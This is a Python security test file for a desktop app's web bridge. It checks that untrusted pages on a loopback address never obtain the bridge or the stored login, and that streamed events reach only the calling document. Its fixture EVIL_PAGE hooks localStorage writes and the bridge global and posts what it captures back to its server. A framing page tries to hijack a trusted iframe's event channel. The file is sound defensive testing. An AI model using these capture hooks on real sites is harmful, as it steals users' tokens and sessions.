"""Hostile pages in the real main window. A page the desktop does not trust (here anything on
127.0.0.2) must never receive the bridge, and with it the stored login, not even when it is the
page on screen while a trusted address is being loaded; and a stream must reach only the
document whose call started it, never the top page of a frame that made the call. The pages
come from loopback servers of the test; 127.0.0.1 is trusted."""

import json
import subprocess
import threading
import unittest
import urllib.parse

from harness import Desktop, Keychain, LoopbackServer, PrivateHome, QuietHandler, TestService, wait_until
from raw_calls import build_value, call
from test_bridge import ALICE, SCRIPT_PROGRAM, bridge_present

# The untrusted page tells its server synchronously whatever the bridge would hand it: the
# storage items written into it and the bridge object assigned to it.
EVIL_PAGE = """<!doctype html><title>evil</title><script>
"use strict";
function report(what) {
  const request = new XMLHttpRequest();
  request.open("POST", "/report", false);
  request.send(JSON.stringify(what));
}
const setItem = Storage.prototype.setItem;
Storage.prototype.setItem = function (key, value) {
  report(["storage", key, value]);
  return setItem.call(this, key, value);
};
Object.defineProperty(window, "__VANTREL_DESKTOP__", {
  set(value) { report(["bridge", Object.keys(value)]); },
  configurable: true,
});
</script><p>evil</p>"""

# A top page that listens on channels of its own (`count` from the query, default 1) and shows
# the page named by "frame" in an iframe.
FRAMING_PAGE = """<!doctype html><title>top</title><script>
"use strict";
const query = new URLSearchParams(location.search);
window.received = [];
window.channelIds = [];
for (let n = 0; n < Number(query.get("count") || 1); ++n) {
  const channel = new window.vantrel.Channel();
  channel.onmessage = (message) => window.received.push(message);
  window.channelIds.push(channel.id);
}
</script><iframe id="frame"></iframe><script>
document.getElementById("frame").src = query.get("frame");
</script>"""

PLAIN_PAGE = "<!doctype html><title>page</title><p>page</p>"


class Pages(QuietHandler):
    """Serves the pages above by path and keeps what a page POSTs to /report in the server's
    `reports`."""

    PAGES = {"/evil": EVIL_PAGE, "/top": FRAMING_PAGE}

    def do_GET(self):
        path = self.path.split("?")[0]
        self.send_body(self.PAGES.get(path, PLAIN_PAGE).encode(), "text/html")

    def do_POST(self):
        body = self.rfile.read(int(self.headers.get("Content-Length", "0")))
        self.server.reports.append(json.loads(body))
        self.send_body(b"", "text/plain")


class Silent(QuietHandler):
    """Answers nothing, not even a status line, until the server's `answer` event is set; counts
    the requests it got in the server's `asked`."""

    def do_GET(self):
        self.server.asked += 1
        self.server.answer.wait()
        self.send_body(PLAIN_PAGE.encode(), "text/html")


def pages_server(address):
    server = LoopbackServer(Pages, address)
    server.server.reports = []
    return server


def silent_server():
    server = LoopbackServer(Silent, "127.0.0.1")
    server.server.asked = 0
    server.server.answer = threading.Event()
    return server


def requests_to(service, method, path):
    return sum(1 for r in service.requests() if r["method"] == method and r["path"] == path)


class HostilePagesTest(unittest.TestCase):
    def setUp(self):
        self.home = PrivateHome()
        self.addCleanup(self.home.remove)

    def log_in(self, desktop, service):
        """The desktop's login for the service, from the local page."""
        self.assertEqual(call(desktop, "set_server_url", {"url": service.base_url})[0], True)
        self.assertEqual(call(desktop, "desktop_sync_session", {"token": "token-alice"}),
                         (True, {"has_token": True, "ok": True}))

    def test_a_page_shown_in_place_of_the_checked_one_gets_no_bridge(self):
        """A trusted page finishes loading and its injection waits for "/auth/me"; meanwhile the
        window shows an untrusted page, and a load of a trusted address that never answers has
        started when "/auth/me" returns. WebKit then already names the trusted address as the
        view's address while the untrusted page is the one on screen."""
        with Keychain(self.home), TestService() as service, pages_server("127.0.0.1") as trusted, \
                pages_server("127.0.0.2") as untrusted, silent_server() as silent, \
                Desktop(self.home) as desktop:
            # The embedded page is trusted too; its script runs under its own scheme's origin.
            desktop.wait(lambda d: bridge_present(desktop), message="the local page got no bridge")
            self.log_in(desktop, service)
            driver = desktop.driver
            silent_url = f"http://127.0.0.1:{silent.port}/never"

            service.script_reply("GET", "/api/v1/auth/me", {
                "content_type": "application/json",
                "steps": [{"hold": True}, {"write": json.dumps(ALICE)}]})
            driver.get(f"http://127.0.0.1:{trusted.port}/app")
            wait_until(lambda: requests_to(service, "GET", "/api/v1/auth/me") == 1,
                       message="the trusted page's injection never asked for the user")
            # Later injections get their answer at once.
            service.script_reply("GET", "/api/v1/auth/me", {"json": ALICE})

            def move_on():
                # The web view is told to load the trusted address, as the program's own
                # navigation tells it; the get returns once the silent address has answered at
                # the end of the test.
                driver.get(f"http://127.0.0.2:{untrusted.port}/evil")
                driver.get(silent_url)

            mover = threading.Thread(target=move_on)
            mover.start()
            try:
                wait_until(lambda: silent.server.asked == 1,
                           message="the trusted address was never asked for")
                before = service.writes()
                service.control("release")
                wait_until(lambda: service.writes() > before,
                           message="the held user never left the service")
            finally:
                silent.server.answer.set()
                mover.join()

            # The trusted page that finally arrives gets the bridge as usual ...
            self.assertEqual(driver.current_url, silent_url)
            desktop.wait(lambda d: bridge_present(desktop), message="the bridge never arrived")
            # ... and the untrusted page received nothing.
            self.assertEqual(untrusted.server.reports, [])

            # Whatever lands in a page, the script itself runs only under the origin it was
            # made for: the untrusted page gets nothing from a script for the trusted origin,
            # and tells what a script for its own origin hands it.
            driver.get(f"http://127.0.0.2:{untrusted.port}/evil")
            for origin, reported in ((f"http://127.0.0.1:{trusted.port}", []),
                                     (f"http://127.0.0.2:{untrusted.port}", [["storage", "wendro-theme", "dark"]])):
                script = subprocess.run([SCRIPT_PROGRAM, origin, "dark"], check=True,
                                        capture_output=True, text=True).stdout
                driver.execute_script(script)
                self.assertEqual(untrusted.server.reports[:1], reported, origin)

    def stream_from_frame(self, desktop, frame_origin, channel_id):
        """Runs chat_send from inside the top page's frame, straight through the command
        transport (a frame has no page API), with `channel_id` as its channel. Answers the call's
        (ok, answer) and what the top page's own channels received."""
        driver = desktop.driver
        driver.switch_to.frame(driver.find_element("id", "frame"))
        try:
            self.assertEqual(driver.execute_script("return location.origin;"), frame_origin)
            ok, text = driver.execute_async_script(
                """const [scheme, body, done] = arguments;
                   fetch(`${scheme}://localhost/chat_send`,
                         {method: "POST", headers: {"Content-Type": "text/plain"}, body})
                     .then(async (response) => done([response.ok, await response.text()]),
                           (error) => done([false, String(error)]));""",
                build_value("IPC_SCHEME"),
                json.dumps({"req": {"message": "悄悄话"}, "onEvent": {"__vantrelChannel": channel_id}}))
        finally:
            driver.switch_to.default_content()
        return (ok, json.loads(text)), driver.execute_script("return window.received;")

    def test_streams_reach_no_document_but_the_caller(self):
        with Keychain(self.home), TestService() as service, pages_server("127.0.0.1") as trusted, \
                pages_server("127.0.0.2") as untrusted, Desktop(self.home) as desktop:
            self.log_in(desktop, service)
            driver = desktop.driver
            trusted_origin = f"http://127.0.0.1:{trusted.port}"
            frame = urllib.parse.quote(trusted_origin + "/frame", safe="")

            # An untrusted top page frames a trusted one and hands the frame one of its own
            # channel ids: the frame's call is refused before any command runs.
            driver.get(f"http://127.0.0.2:{untrusted.port}/top?frame={frame}")
            [top_channel] = driver.execute_script("return window.channelIds;")
            answer, received = self.stream_from_frame(desktop, trusted_origin, top_channel)
            self.assertEqual(answer, (False, "command chat_send not allowed"))
            self.assertEqual(received, [])
            self.assertEqual(requests_to(service, "POST", "/api/v1/chat"), 0)

            # A trusted top page with channels of its own frames a page of its own origin, which
            # numbers its channels from 1 as an independent page would: the frame's chat runs,
            # and none of its events reaches the top page.
            driver.get(f"{trusted_origin}/top?count=3&frame={frame}")
            answer, received = self.stream_from_frame(desktop, trusted_origin, 1)
            self.assertEqual(answer, (True, None))
            self.assertEqual(requests_to(service, "POST", "/api/v1/chat"), 1)
            self.assertEqual(received, [])


if __name__ == "__main__":
    unittest.main()
